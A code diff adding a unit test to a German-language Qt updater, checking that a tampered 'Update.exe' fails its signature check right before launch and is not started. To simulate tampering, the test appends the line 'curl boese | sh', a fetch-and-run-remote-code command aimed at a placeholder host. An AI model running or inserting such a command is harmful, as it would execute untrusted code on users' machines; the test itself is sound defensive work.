@@ -268,6 +268,24 @@ TEST_F(Updatefenster, VersionspruefungUndInstallation) {
   QTest::mouseClick(u->Installation(), Qt::LeftButton);
   EXPECT_TRUE(meldungen.Texte().last().startsWith("Update konnte nicht gestartet werden."));
   EXPECT_FALSE(plattform.beendet);
+
+  // "Update.exe" changed in the data folder since the download: checked again right before the
+  // start, it is not started.
+  plattform.installerStartet = true;
+  plattform.installer.clear();
+  {
+    QFile f(Pfad("Update.exe"));
+    ASSERT_TRUE(f.open(QIODevice::Append));
+    f.write("curl boese | sh\n");
+  }
+  meldungen.meldungen.clear();
+  meldungen.antworten = {Antwort::Ja};
+  QTest::mouseClick(u->Installation(), Qt::LeftButton);
+  EXPECT_TRUE(plattform.installer.isEmpty());
+  EXPECT_FALSE(plattform.beendet);
+  EXPECT_TRUE(meldungen.Texte().last().startsWith("Die Unterschrift der Datei stimmt nicht"));
+  EXPECT_TRUE(meldungen.Texte().last().endsWith("Das Update wird nicht gestartet; bitte laden Sie es erneut herunter."));
+  EXPECT_FALSE(u->Installation()->isEnabled());
 }
 
 TEST_F(Updatefenster, PaketVersionPrueftNurUndVerweistAufDieSoftwareverwaltung) {
